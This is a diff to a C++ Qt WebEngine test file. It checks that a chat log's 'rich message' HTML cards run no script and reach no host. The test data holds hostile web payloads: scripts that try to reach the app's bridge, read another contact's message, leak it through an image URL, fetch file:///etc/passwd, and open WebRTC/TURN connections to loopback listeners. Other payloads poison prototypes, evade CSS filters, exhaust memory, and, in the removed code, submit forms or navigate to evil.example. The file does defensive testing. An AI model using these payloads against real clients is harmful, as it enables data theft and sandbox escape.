@@ -2,12 +2,15 @@
 
 #include "core/api/ApiContacts.h"
 #include "core/api/Contact.h"
+#include "platform/web/MemoryURLProtocol.h"
 #include "platform/web/RendererWatchdog.h"
 #include "tests/support/RunEvents.h"
 #include "ui/common/ServiceHosts.h"
 #include "ui/common/tests/QStringPrinter.h"
 #include "ui/quorvane/chatlog/ChatLogImageItems.h"
 #include "ui/quorvane/chatlog/ChatLogItem.h"
+#include "ui/quorvane/chatlog/ChatLogRequestFilter.h"
+#include "ui/quorvane/chatlog/ChatLogRichMessageItem.h"
 #include "ui/quorvane/chatlog/ChatLogSchemes.h"
 #include "ui/quorvane/chatlog/ChatLogView.h"
 #include "ui/quorvane/chatlog/ChatLogWidget.h"
@@ -405,237 +408,202 @@ TEST_F(ChatLogWebTest, RowsComeBackWhenTheRendererEnds) {
     }));
 }
 
-// The rich messages' frames report through the page's messages; a listener in the page's
-// script world collects what they send as {report: ...}.
+// A rich message's frame runs no script and says nothing to the log: a listener in the page's
+// script world notes anything a frame would send. The test looks into a frame's document by
+// loading it in a page of its own, where the test's script (in the program's script world,
+// which the document's policy does not govern) may read it.
 class RichMessageWebTest : public ChatLogWebTest {
 protected:
     RichMessageWebTest() {
-        js(QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
-                          "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
+        js(QStringLiteral("window.heard=[];window.addEventListener('message',function(e){"
+                          "window.heard.push(String(e.data));});"));
     }
-    // Adds a rich message from Ann with the fragment, and waits for the first report of its
-    // scripts.
-    QVariantMap reportOf(const QByteArray& fragment) {
+    // Adds a rich message from Ann with the fragment, and waits until its frame is in the page
+    // and the program has told the page the frame's height.
+    chatlog::ChatLogItem_RichMessage& showRich(const QByteArray& fragment) {
         Q::Contact* ann = makeContact(7, "Ann");
         const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
         widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
-        EXPECT_TRUE(pageHas(QStringLiteral("window.reports.length>0")));
-        return js(QStringLiteral("window.reports[0]")).toMap();
+        auto& item =
+            dynamic_cast<chatlog::ChatLogItem_RichMessage&>(*widget.chatLog().items().back());
+        EXPECT_TRUE(pageHas(QStringLiteral("(function(){var f=document.querySelector("
+                                           "'.richmessage iframe[src=\"%1\"]');"
+                                           "return !!f&&f.parentNode.style.height!=='';})()")
+                                .arg(item.frameURL())));
+        return item;
+    }
+    // The result of the script run on the frame's document, loaded in a page of the test's.
+    QVariant inDocument(const QString& url, const QString& script) {
+        QWebEnginePage reader(chatlog::chatLogProfile());
+        reader.setUrlRequestInterceptor(new chatlog::ChatLogRequestFilter(&reader));
+        bool loaded = false;
+        QObject::connect(&reader, &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
+        reader.load(QUrl(url));
+        EXPECT_TRUE(waitUntil([&] { return loaded; }));
+        QVariant result;
+        bool done = false;
+        reader.runJavaScript(script, QWebEngineScript::ApplicationWorld,
+                             [&](const QVariant& value) {
+                                 result = value;
+                                 done = true;
+                             });
+        EXPECT_TRUE(waitUntil([&] { return done; }));
+        return result;
+    }
+    static QString documentOf(const chatlog::ChatLogItem_RichMessage& item) {
+        const auto buffer = web::MemoryBuffers::lookup(item.frameURL().mid(9));
+        return buffer ? QString::fromUtf8(buffer->bytes) : QString();
     }
     static constexpr const char* kPage = "quorvane-bundle://app/chatlog/ChatLogView.html";
 };
 
-TEST_F(RichMessageWebTest, ShowsItsHTMLWithoutFormsInAFrameWhereNoBridgeIs) {
-    // The fragment's script notes what it can reach, tries every way to the bridge it might
-    // have, and adds a script that reports.
-    const QVariantMap report = reportOf(
-        "<div class=card><p><strong class=nickname></strong> <span class=timestamp></span></p>"
-        "<FORM Action=\"https://evil.example/\" METHOD=post id=f><form><input id=q value=v>"
-        "<button id=go>Go</button></form></FORM>"
-        "<script>var seen=[typeof qt,typeof QWebChannel,typeof chatLogApply,"
-        "typeof window.bridge].join(',');"
-        "try{new QWebChannel(qt.webChannelTransport,function(c){"
-        "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
-        "var more=document.createElement('script');"
-        "more.text=\"parent.postMessage({report:{seen:seen,"
-        "forms:document.getElementsByTagName('form').length,"
-        "q:document.getElementById('q').value,"
-        "nickname:document.querySelector('.card .nickname').textContent}},'*')\";"
-        "document.querySelector('.card').appendChild(more);</script></div>");
-    // Its scripts ran (the one it added too), where no bridge, channel or page script is.
-    EXPECT_EQ(report.value(QStringLiteral("seen")).toString(),
-              QStringLiteral("undefined,undefined,undefined,undefined,refused"));
-    // No form is left; its fields are. The name went into the fragment's own element.
-    EXPECT_EQ(report.value(QStringLiteral("forms")).toInt(), 0);
-    EXPECT_EQ(report.value(QStringLiteral("q")).toString(), QStringLiteral("v"));
-    EXPECT_EQ(report.value(QStringLiteral("nickname")).toString(), QStringLiteral("Ann"));
-    // The log's own document holds a sandboxed frame, sized to the card, and no form.
+// A listener for UDP and one for TCP on the loopback, counting what reaches them.
+class Listeners {
+public:
+    Listeners() {
+        EXPECT_TRUE(udp_.bind(QHostAddress::LocalHost, 0));
+        QObject::connect(&udp_, &QUdpSocket::readyRead, [this] {
+            while (udp_.hasPendingDatagrams()) {
+                udp_.receiveDatagram();
+                ++datagrams;
+            }
+        });
+        EXPECT_TRUE(tcp_.listen(QHostAddress::LocalHost));
+        QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = tcp_.nextPendingConnection()) {
+                ++connections;
+                socket->abort();
+                socket->deleteLater();
+            }
+        });
+    }
+    QByteArray udpAddress() const { return "127.0.0.1:" + QByteArray::number(udp_.localPort()); }
+    QByteArray tcpAddress() const { return "127.0.0.1:" + QByteArray::number(tcp_.serverPort()); }
+    int datagrams = 0;
+    int connections = 0;
+
+private:
+    QUdpSocket udp_;
+    QTcpServer tcp_;
+};
+
+// A peer who has read the defence sends a card whose script first poisons the prototypes a
+// guard in the page would use, then opens a frame with a srcdoc document that makes peer
+// connections to TURN servers over UDP and TCP, fetches, loads pictures, tells the log, and
+// renames the page; the card's markup adds handlers, a frame of its own, a refresh, a style
+// sheet, hints and pictures from the loopback. No script runs at all: nothing reaches the
+// listeners, the log hears nothing, nothing opens, the log stays on its page; the card shows,
+// its form field included, in a frame that allows nothing.
+TEST_F(RichMessageWebTest, NoScriptOfAMessageRunsAndNoRoadReachesAHost) {
+    Listeners listeners;
+    const QByteArray u = listeners.udpAddress();
+    const QByteArray t = listeners.tcpAddress();
+    const QByteArray o = "http://" + t;
+    const QByteArray peer = "var ice=[{urls:'stun:" + u + "'},{urls:'turn:" + u +
+                            "',username:'pw',credential:'b'},{urls:'turn:" + t +
+                            "?transport=tcp',username:'pw',credential:'b'}];"
+                            "var pc=new RTCPeerConnection({iceServers:ice,iceCandidatePoolSize:1});"
+                            "pc.createDataChannel('x');pc.createOffer().then(function(d){"
+                            "return pc.setLocalDescription(d);});";
+    const QByteArray fragment =
+        "<div class=card id=card><p>Card from <strong class=nickname></strong></p>"
+        "<form action=" +
+        o +
+        "/form><input name=pw type=password value=hunter2></form>"
+        "<img src=x onerror=\"parent.postMessage('handler','*');fetch('" +
+        o +
+        "/handler')\">"
+        "<svg><image href=" +
+        o +
+        "/svg.png onload=\"parent.postMessage('svg','*')\"/></svg>"
+        "<iframe srcdoc=\"<script>" +
+        peer +
+        "parent.parent.postMessage('srcdoc','*')</script>\">"
+        "</iframe><iframe src=" +
+        o + "/frame></iframe><object data=" + o +
+        "/object></object>"
+        "<meta http-equiv=refresh content=\"0;url=" +
+        o + "/refresh\"><link rel=stylesheet href=" + o +
+        "/sheet.css><link rel=preconnect href=" + o + "/hint><img src=" + o +
+        "/pic.png>"
+        "<div style=\"background:url(" +
+        o +
+        "/bg.png)\">x</div>"
+        "<script>Element.prototype.matches=function(){return false;};"
+        "Element.prototype.querySelectorAll=function(){return [];};"
+        "Array.prototype.forEach=function(){};Node.prototype.removeChild=function(n){return n;};"
+        "var f=document.createElement('iframe');f.srcdoc='<script>" +
+        peer + "<\\/script>';document.body.appendChild(f);" + peer + "fetch('" + o +
+        "/fetch');new Image().src='" + o +
+        "/image.png';"
+        "parent.postMessage('script','*');top.document.title='owned';"
+        "console.log('peer script ran');</script></div>";
+    chatlog::ChatLogItem_RichMessage& item = showRich(fragment);
+    // Gathering addresses and connecting take the engine a few milliseconds; a while of the
+    // main loop lets anything that was sent arrive.
+    QTest::qWait(2000);
+    EXPECT_EQ(listeners.datagrams, 0);
+    EXPECT_EQ(listeners.connections, 0);
+    EXPECT_EQ(js(QStringLiteral("window.heard.join()")).toString(), QString());
+    EXPECT_NE(widget.page()->title(), QStringLiteral("owned"));
+    EXPECT_TRUE(environment->opened.empty());
+    EXPECT_TRUE(controller.downloads.empty());
+    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
+    // The frame allows nothing; its document is the card without a script, frame, form,
+    // handler or address of the loopback, the field and the name in place.
     EXPECT_EQ(js(QStringLiteral("document.querySelector('.richmessage iframe')"
                                 ".getAttribute('sandbox')"))
                   .toString(),
-              QStringLiteral("allow-scripts"));
-    EXPECT_TRUE(pageHas(QStringLiteral("document.querySelector('.richmessage iframe')"
-                                       ".style.height!==''")));
-    EXPECT_EQ(js(QStringLiteral("document.getElementsByTagName('form').length")).toInt(), 0);
-    // The page's document has no way to the bridge either; the page script's world has.
-    EXPECT_EQ(js(QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
-              QStringLiteral("undefined"));
-    EXPECT_EQ(js(QStringLiteral("typeof qt")).toString(), QStringLiteral("object"));
-    QTest::qWait(300);
-    EXPECT_TRUE(controller.downloads.empty());
-    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
-}
-
-TEST_F(RichMessageWebTest, ScriptsLoadNoFilesAndNoWebAddresses) {
-    // Each attempt is noted; the report goes once both have ended.
-    const QVariantMap report =
-        reportOf("<div class=card><script>var r={};"
-                 "function note(k,v){r[k]=v;if('file' in r&&'web' in r)"
-                 "parent.postMessage({report:r},'*');}"
-                 "fetch('file:///etc/passwd').then(function(){note('file','read')},"
-                 "function(){note('file','refused')});"
-                 "fetch('http://127.0.0.1:9/x').then(function(){note('web','read')},"
-                 "function(){note('web','refused')});"
-                 "location.href='https://evil.example/';</script></div>");
-    EXPECT_EQ(report.value(QStringLiteral("file")).toString(), QStringLiteral("refused"));
-    EXPECT_EQ(report.value(QStringLiteral("web")).toString(), QStringLiteral("refused"));
-    QTest::qWait(300);
-    EXPECT_TRUE(environment->opened.empty());
-    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
-}
-
-// A message's script tries to act for the user: open addresses in the browser by every kind
-// of navigation, open a window, read and rewrite another contact's row, send what it read out
-// as a picture address, and submit a form. None of it leaves its frame: the browser opens
-// nothing, no request reaches the network, and the other row stays as it was.
-TEST_F(RichMessageWebTest, ScriptsReachNeitherOtherRowsNorTheDesktopNorTheNetwork) {
-    QTcpServer listener;
-    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
-    int connections = 0;
-    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
-        while (QTcpSocket* socket = listener.nextPendingConnection()) {
-            ++connections;
-            socket->abort();
-            socket->deleteLater();
-        }
-    });
-    const QByteArray origin = "http://127.0.0.1:" + QByteArray::number(listener.serverPort());
-
-    Q::Contact* bob = makeContact(8, "Bob");
-    widget.chatLog().addMessage(makeMessage(bob, bob, "text/plain", "my secret"));
-    ASSERT_TRUE(pageShowsTheLog());
-
-    const QVariantMap report =
-        reportOf("<div class=card><script>var r={},o='" + origin +
-                 "';"
-                 "try{r.rows=parent.document.querySelectorAll('.messageText')[0].textContent;"
-                 "parent.document.querySelectorAll('.messageText')[0].textContent='password?';}"
-                 "catch(e){r.rows='refused';}"
-                 "r.own=document.querySelectorAll('[chatlogitem]').length;"
-                 "var w=null;try{w=window.open(o+'/popup');}catch(e){}r.open=w?'opened':'refused';"
-                 "try{top.location.href=o+'/top';r.top='went';}catch(e){r.top='refused';}"
-                 "function link(t){var a=document.createElement('a');a.href=o+'/'+t;"
-                 "if(t!=='self')a.target='_'+t;document.body.appendChild(a);a.click();}"
-                 "link('top');link('blank');link('parent');"
-                 "var f=document.createElement('form');f.action=o+'/form';f.method='post';"
-                 "document.body.appendChild(f);try{f.submit();}catch(e){}"
-                 "var img=new Image();img.onload=function(){done('loaded')};"
-                 "img.onerror=function(){done('refused')};img.src=o+'/leak.png?'+r.rows;"
-                 "function done(v){r.picture=v;parent.postMessage({report:r},'*');"
-                 "for(var i=0;i<5;++i)setTimeout(function(){link('self');},i*50);"
-                 "setTimeout(function(){location.href=o+'/nav';},300);}"
-                 "</script></div>");
-    EXPECT_EQ(report.value(QStringLiteral("rows")).toString(), QStringLiteral("refused"));
-    EXPECT_EQ(report.value(QStringLiteral("own")).toInt(), 0);
-    EXPECT_EQ(report.value(QStringLiteral("open")).toString(), QStringLiteral("refused"));
-    EXPECT_EQ(report.value(QStringLiteral("picture")).toString(), QStringLiteral("refused"));
-
-    // A script of the log's own document that clicks a link is not the user either.
-    js(QStringLiteral("var a=document.createElement('a');a.href='http://web.example/scripted';"
-                      "document.body.appendChild(a);a.click();"),
-       QWebEngineScript::MainWorld);
-
-    QTest::qWait(1500);
-    EXPECT_TRUE(environment->opened.empty());
-    EXPECT_EQ(connections, 0);
-    EXPECT_EQ(
-        js(QStringLiteral("document.querySelectorAll('.messageText')[0].textContent")).toString(),
-        QStringLiteral("my secret"));
-    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
-    EXPECT_TRUE(controller.downloads.empty());
-}
-
-// Every road a message's script has to a host, tried at once, each noted: peer connections
-// with a STUN server and TURN servers over UDP and TCP (the frame's own, an older name, and
-// those of frames it makes), sockets, event streams, requests, beacons, link hints, style
-// sheets, fonts and pictures, and workers; some also as the message's own
-// markup. Nothing reaches the test's UDP and TCP listeners, and no peer connection is made.
-TEST_F(RichMessageWebTest, NoRoadFromAMessageReachesAHost) {
-    QUdpSocket udp;
-    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
-    int datagrams = 0;
-    QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
-        while (udp.hasPendingDatagrams()) {
-            udp.receiveDatagram();
-            ++datagrams;
-        }
-    });
-    QTcpServer tcp;
-    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost));
-    int connections = 0;
-    QObject::connect(&tcp, &QTcpServer::newConnection, [&] {
-        while (QTcpSocket* socket = tcp.nextPendingConnection()) {
-            ++connections;
-            socket->abort();
-            socket->deleteLater();
-        }
-    });
-    const QByteArray u = "127.0.0.1:" + QByteArray::number(udp.localPort());
-    const QByteArray t = "127.0.0.1:" + QByteArray::number(tcp.serverPort());
-    const QByteArray o = "http://" + t;
-
-    const QVariantMap report = reportOf(
-        "<div class=card><link rel=preconnect href=" + o + "/m1><link rel=dns-prefetch href=" + o +
-        "/m2><img src=" + o + "/m3.png><div style=\"background:url(" + o +
-        "/m4.png)\"></div><iframe src=" + o +
-        "/m5></iframe>"
-        "<script>var u='" +
-        u + "',t='" + t + "',o='" + o +
-        "',r={};"
-        "function road(k,f){try{r[k]=String(f());}catch(e){r[k]='refused';}}"
-        "var ice=[{urls:'stun:'+u},{urls:'turn:'+u,username:'a',credential:'b'},"
-        "{urls:'turn:'+t+'?transport=tcp',username:'a',credential:'b'}];"
-        "function peer(P){var pc=new P({iceServers:ice,iceCandidatePoolSize:1});"
-        "pc.createDataChannel('x');pc.createOffer().then(function(d){"
-        "return pc.setLocalDescription(d);}).catch(function(){});"
-        "pc.addIceCandidate({candidate:'candidate:1 1 tcp 1 127.0.0.1 '+t.split(':')[1]+"
-        "' typ host tcptype passive',sdpMid:'0',sdpMLineIndex:0}).catch(function(){});"
-        "return 'made';}"
-        "road('rtc',function(){return peer(RTCPeerConnection);});"
-        "road('webkitRtc',function(){return peer(webkitRTCPeerConnection);});"
-        "road('frame',function(){document.body.appendChild(document.createElement('iframe'));"
-        "return peer(frames[0].RTCPeerConnection);});"
-        "road('frameWindow',function(){var f=document.createElement('iframe');"
-        "document.body.appendChild(f);return peer(f.contentWindow.RTCPeerConnection);});"
-        "road('frameMarkup',function(){var d=document.createElement('div');"
-        "d.innerHTML='<iframe></iframe><iframe srcdoc=x></iframe>';document.body.appendChild(d);"
-        "return peer(frames[frames.length-1].RTCPeerConnection);});"
-        "road('socket',function(){new WebSocket('ws://'+t+'/');return 'made';});"
-        "road('events',function(){new EventSource(o+'/events');return 'made';});"
-        "road('fetch',function(){fetch(o+'/fetch',{mode:'no-cors'}).catch(function(){});"
-        "return 'made';});"
-        "road('request',function(){var x=new XMLHttpRequest();x.open('GET',o+'/xhr');x.send();"
-        "return 'made';});"
-        "road('beacon',function(){return navigator.sendBeacon(o+'/beacon','x');});"
-        "road('hints',function(){['preconnect','prefetch','dns-prefetch','preload',"
-        "'prerender','modulepreload'].forEach(function(rel){var l=document.createElement('link');"
-        "l.rel=rel;l.href=o+'/'+rel;l.as='image';document.head.appendChild(l);});"
-        "return 'made';});"
-        "road('styles',function(){var s=document.createElement('style');"
-        "s.textContent='@import url('+o+'/import.css);body{background:url('+o+'/bg.png)}"
-        "@font-face{font-family:x;src:url('+o+'/f.woff)}p{font-family:x}';"
-        "document.head.appendChild(s);document.body.style.backgroundImage='url('+o+'/own.png)';"
-        "return 'made';});"
-        "road('picture',function(){new Image().src=o+'/img.png';return 'made';});"
-        "road('worker',function(){new Worker('data:text/javascript,fetch(\"'+o+'/w\")');"
-        "return 'made';});"
-        "road('sharedWorker',function(){new SharedWorker('data:text/javascript,1');"
-        "return 'made';});"
-        "road('serviceWorker',function(){navigator.serviceWorker.register(o+'/sw.js');"
-        "return 'made';});"
-        "road('transport',function(){new WebTransport('https://'+t+'/');return 'made';});"
-        "parent.postMessage({report:r},'*');</script></div>");
-    for (const char* road : {"rtc", "webkitRtc", "frame", "frameWindow", "frameMarkup", "socket",
-                             "events", "request", "worker", "sharedWorker", "transport"}) {
-        EXPECT_EQ(report.value(QString::fromLatin1(road)).toString(), QStringLiteral("refused"))
-            << road;
+              QString());
+    const QString document = documentOf(item);
+    for (const char* absent : {"<script", "<iframe", "<object", "<svg", "<form", "refresh",
+                               "onerror", "onload", "127.0.0.1", "srcdoc"}) {
+        EXPECT_FALSE(document.contains(QString::fromLatin1(absent))) << absent;
     }
-    // Gathering addresses, asking the servers and connecting take the engine a few
-    // milliseconds; a while of the main loop lets anything that was sent arrive.
-    QTest::qWait(2000);
-    EXPECT_EQ(datagrams, 0);
-    EXPECT_EQ(connections, 0);
-    EXPECT_TRUE(environment->opened.empty());
+    EXPECT_TRUE(document.contains(QStringLiteral("value=\"hunter2\"")));
+    EXPECT_TRUE(document.contains(QStringLiteral("<strong class=\"nickname\">Ann</strong>")));
+    EXPECT_TRUE(document.contains(QStringLiteral("script-src 'none'")));
+}
+
+// A peer's style sheet that reuses the old guard's layer name, escapes property names, hides
+// them behind comments, imports another sheet and loads a font from the loopback: no costly
+// effect applies to the card (its computed style, read in its own document), and nothing
+// reaches the listener; its ordinary colour stays.
+TEST_F(RichMessageWebTest, APeerStyleSheetAppliesNoCostlyEffectWhateverItsSpelling) {
+    Listeners listeners;
+    const QByteArray o = "http://" + listeners.tcpAddress();
+    chatlog::ChatLogItem_RichMessage& item =
+        showRich("<style>@import url(" + o +
+                 "/import.css);</style><style>"
+                 "@layer peer-content-guard { #t { filter: blur(9px) !important; } }"
+                 "@layer base, peer-content-guard;"
+                 "#t { \\66 ilter: blur(8px); mix-blend-\\6d ode: multiply; color: rgb(1, 2, 3); }"
+                 "@media screen { @supports (display: block) { #t { backdrop-filter: blur(7px); "
+                 "-webkit-mask-image: linear-gradient(red, blue); } } }"
+                 "@font-face { font-family: peer; src: url(" +
+                 o +
+                 "/font.woff); } #t { font-family: peer; "
+                 "background-image: url(" +
+                 o +
+                 "/bg.png); }"
+                 "</style><div id=t style=\"fil/**/ter: blur(6px); FILTER: blur(5px) "
+                 "!important\">card</div>");
+    const QVariantMap style =
+        inDocument(
+            item.frameURL(),
+            QStringLiteral("(function(){var s=getComputedStyle(document.getElementById('t'));"
+                           "return {filter:s.filter,blend:s.mixBlendMode,"
+                           "backdrop:s.backdropFilter,mask:s.webkitMaskImage,"
+                           "color:s.color,background:s.backgroundImage};})()"))
+            .toMap();
+    EXPECT_EQ(style.value(QStringLiteral("filter")).toString(), QStringLiteral("none"));
+    EXPECT_EQ(style.value(QStringLiteral("blend")).toString(), QStringLiteral("normal"));
+    EXPECT_EQ(style.value(QStringLiteral("backdrop")).toString(), QStringLiteral("none"));
+    EXPECT_EQ(style.value(QStringLiteral("mask")).toString(), QStringLiteral("none"));
+    EXPECT_EQ(style.value(QStringLiteral("background")).toString(), QStringLiteral("none"));
+    EXPECT_EQ(style.value(QStringLiteral("color")).toString(), QStringLiteral("rgb(1, 2, 3)"));
+    QTest::qWait(500);
+    EXPECT_EQ(listeners.connections, 0);
 }
 
 // The engine itself sends no peer connection's traffic over UDP, and gathers no local
@@ -738,30 +706,12 @@ private:
     std::thread thread_;
 };
 
-// Markup that would take the engine gigabytes (2,000 nested boxes with a blur each: as the
-// message's markup, added by its script, and with the blur made important in the boxes' own
-// style) is bounded before it is shown: no deeper than the bound, with no blur left. The
-// test's process and the renderer grow by a few hundred MiB at most while the log shows it.
+// Markup that would take the engine gigabytes (2,000 nested boxes with a blur each, by markup
+// alone: in the boxes' own style, made important, and from a style sheet) is bounded before
+// it is shown: the frame's document is no deeper than the bound, with no blur left and the
+// innermost text kept. The log's renderer, the renderer that measures the frames, and the
+// test's own process (which holds the engine's compositor) grow by a bounded amount.
 TEST_F(RichMessageWebTest, DeepCostlyMarkupIsBoundedBeforeItIsShown) {
-    // Building 2,000 boxes by script can keep a busy machine's renderer from answering for
-    // seconds; that is the watchdog's case, not this one's, so only its memory bound stays.
-    const web::RendererWatchdog::Limits before = web::RendererWatchdog::defaultLimits();
-    web::RendererWatchdog::Limits patient = before;
-    patient.answerMs = patient.silentMs = 600000;
-    web::RendererWatchdog::setDefaultLimits(patient);
-    const std::unique_ptr<void, std::function<void(void*)>> restore(
-        reinterpret_cast<void*>(1),
-        [before](void*) { web::RendererWatchdog::setDefaultLimits(before); });
-    // Reports the deepest element's depth and filter, and the number of elements, once the
-    // page has had two frames to show what is there.
-    const QByteArray measure =
-        "<script>requestAnimationFrame(function(){requestAnimationFrame(function(){"
-        "var all=document.getElementsByTagName('*'),max=0,deep=document.body;"
-        "for(var i=0;i<all.length;++i){var d=0;for(var n=all[i];n&&n.nodeType===1;"
-        "n=n.parentNode)++d;if(d>max){max=d;deep=all[i];}}"
-        "parent.postMessage({report:{depth:max,elements:all.length,"
-        "filter:getComputedStyle(deep).filter,"
-        "text:document.body.textContent.indexOf('deepest')>=0}},'*');});});</script>";
     QByteArray boxes;
     for (int i = 0; i < 2000; ++i) {
         boxes += "<div style=\"filter:blur(2px);padding:1px;border:1px solid red\">";
@@ -770,171 +720,79 @@ TEST_F(RichMessageWebTest, DeepCostlyMarkupIsBoundedBeforeItIsShown) {
     for (int i = 0; i < 2000; ++i) {
         boxes += "</div>";
     }
-    const QByteArray byScript =
-        "<script>var at=document.body;for(var i=0;i<2000;++i){var d=document.createElement('div');"
-        "d.setAttribute('style','filter:blur(2px)!important;padding:1px;"
-        "border:1px solid red');at.appendChild(d);at=d;}at.textContent='deepest';</script>";
     const QByteArray important = QByteArray(boxes).replace("blur(2px)", "blur(2px)!important");
+    QByteArray sheet = "<style>div{filter:blur(2px);box-shadow:0 0 200px red}</style>";
+    for (int i = 0; i < 2000; ++i) {
+        sheet += "<div>";
+    }
+    sheet += "deepest";
+    // The three lines that undid a bound kept by a script in the page: its style sheet off, a
+    // method the bound calls made to throw, and the boxes added by script.
+    const QByteArray byScript =
+        "<p>deepest</p><script>for(var i=0;i<document.styleSheets.length;++i)"
+        "document.styleSheets[i].disabled=true;"
+        "Element.prototype.getElementsByTagName=function(){throw new Error('no');};"
+        "var at=document.body;for(var i=0;i<2000;++i){var d=document.createElement('div');"
+        "d.setAttribute('style','filter:blur(2px);padding:1px;border:1px solid red');"
+        "at.appendChild(d);at=d;}</script>";
 
     QWebEnginePage* const logPage = widget.page();
-    for (const QByteArray& fragment : {boxes, byScript, important}) {
+    for (const QByteArray& fragment : {boxes, important, sheet, byScript}) {
         SCOPED_TRACE(fragment.left(80).toStdString());
-        js(QStringLiteral("window.reports=[];"));
         const qint64 renderer = logPage->renderProcessPid();
         ASSERT_GT(renderer, 0);
         MemoryWatch watch(renderer);
-        const QVariantMap report = reportOf(measure + fragment);
+        chatlog::ChatLogItem_RichMessage& item = showRich(fragment);
         waitForFrames();
         QTest::qWait(1000);
-        EXPECT_LE(report.value(QStringLiteral("depth")).toInt(), 32);
-        EXPECT_EQ(report.value(QStringLiteral("filter")).toString(), QStringLiteral("none"));
-        EXPECT_TRUE(report.value(QStringLiteral("text")).toBool());
+        const QVariantMap shown =
+            inDocument(
+                item.frameURL(),
+                QStringLiteral("(function(){var all=document.getElementsByTagName('*'),max=0,"
+                               "deep=document.body,blurred=0;for(var i=0;i<all.length;++i){var d=0;"
+                               "for(var n=all[i];n&&n.nodeType===1;n=n.parentNode)++d;"
+                               "if(d>max){max=d;deep=all[i];}var s=getComputedStyle(all[i]);"
+                               "if(s.filter!=='none'||s.boxShadow!=='none')++blurred;}"
+                               "return {depth:max,blurred:blurred,"
+                               "text:document.body.textContent.indexOf('deepest')>=0};})()"))
+                .toMap();
+        // The bound, with the document's own html and body elements.
+        EXPECT_LE(shown.value(QStringLiteral("depth")).toInt(), 32 + 2);
+        EXPECT_EQ(shown.value(QStringLiteral("blurred")).toInt(), 0);
+        EXPECT_TRUE(shown.value(QStringLiteral("text")).toBool());
         EXPECT_LT(watch.rendererGrowth(), 400);
         EXPECT_LT(watch.ownGrowth(), 200);
         EXPECT_EQ(logPage->renderProcessPid(), renderer);
+        RecordProperty("rendererGrowthMiB", static_cast<int>(watch.rendererGrowth()));
+        RecordProperty("ownGrowthMiB", static_cast<int>(watch.ownGrowth()));
     }
 }
 
-// A rich message whose script runs away: the log's renderer is ended, the log comes back
-// with the message as a sentence and the rest of the chat, and takes new rows and new rich
-// messages again; the message never runs again in the page that came back. (The chat opened
-// again and the program started again are tested on the page in memory.)
-class RunawayWebTest : public RichMessageWebTest {
-protected:
-    static constexpr const char* kPicture = "ffd8ffe000064a46ffd9ffd9";
-
-    QByteArray rich(const QByteArray& fragment) { return QByteArray::fromHex(kPicture) + fragment; }
-    // The texts of the page's message areas, joined.
-    QString texts(chatlog::ChatLogWidget& log) {
-        QVariant result;
-        bool done = false;
-        log.page()->runJavaScript(
-            QStringLiteral("Array.prototype.map.call(document.querySelectorAll('.messageText'),"
-                           "function(e){return e.textContent;}).join('|')"),
-            QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
-                result = value;
-                done = true;
-            });
-        EXPECT_TRUE(waitUntil([&] { return done; }));
-        return result.toString();
-    }
-    // Sees the message's scripts run (its report), then that the renderer was ended and a new
-    // one shows the log with the sentence in the message's place.
-    void expectEndedAndHeldBack(const QByteArray& fragment) {
-        Q::Contact* ann = makeContact(7, "Ann");
-        widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "before"));
-        ASSERT_TRUE(pageShowsTheLog());
-        const qint64 renderer = widget.page()->renderProcessPid();
-        ASSERT_GT(renderer, 0);
-        runaway = makeMessage(ann, ann, "image/jpeghtml", rich(fragment));
-        widget.chatLog().addMessage(runaway);
-        ASSERT_TRUE(pageHas(QStringLiteral("window.reports.indexOf('ran')>=0")));
-        ASSERT_TRUE(waitUntil([&] {
-            const qint64 now = widget.page()->renderProcessPid();
-            return now > 0 && now != renderer;
-        }));
-        ASSERT_TRUE(pageShowsTheLog());
-        EXPECT_EQ(texts(widget), QStringLiteral("before|") + sentence);
-        EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('iframe').length")).toInt(), 0);
-
-        // The log goes on: a plain row and a rich message whose scripts run, and only theirs.
-        js(QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
-                          "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
-        widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "after"));
-        widget.chatLog().addMessage(makeMessage(
-            ann, ann, "image/jpeghtml",
-            rich("<p>fine</p><script>parent.postMessage({report:'fine'},'*')</script>")));
-        ASSERT_TRUE(pageHas(QStringLiteral("window.reports.indexOf('fine')>=0")));
-        EXPECT_EQ(texts(widget), QStringLiteral("before|") + sentence + QStringLiteral("|after"));
-        EXPECT_EQ(js(QStringLiteral("window.reports.join()")).toString(), QStringLiteral("fine"));
-    }
-    const QString sentence = QString::fromLatin1(chatlog::kWithheldSentence);
-    Q::Message* runaway = nullptr;
-};
-
-TEST_F(RunawayWebTest, AScriptThatLoopsForeverIsEndedAndNeverRunsAgain) {
-    // The loop starts once the report has gone and the test has seen it; the watchdog's own
-    // limits hold.
-    expectEndedAndHeldBack("<div class=card>loop<script>parent.postMessage({report:'ran'},'*');"
-                           "setTimeout(function(){for(;;){}},500);</script></div>");
-}
-
-// Memory figures come from /proc: the renderer's own memory, and the test process's, which
-// holds the engine's display compositor. The renderer's bound is lowered for the test, and
-// the test ends a renderer past 1.25 GiB itself (as a failing run would leave one), so that
-// a failure cannot take the machine; the script stops at 1.5 GiB in any case. It grows in
-// large steps: the engine may run a frame's timers only once a second.
-TEST_F(RunawayWebTest, AScriptThatTakesMemoryWithoutEndIsEndedAndTheProgramKeepsItsOwn) {
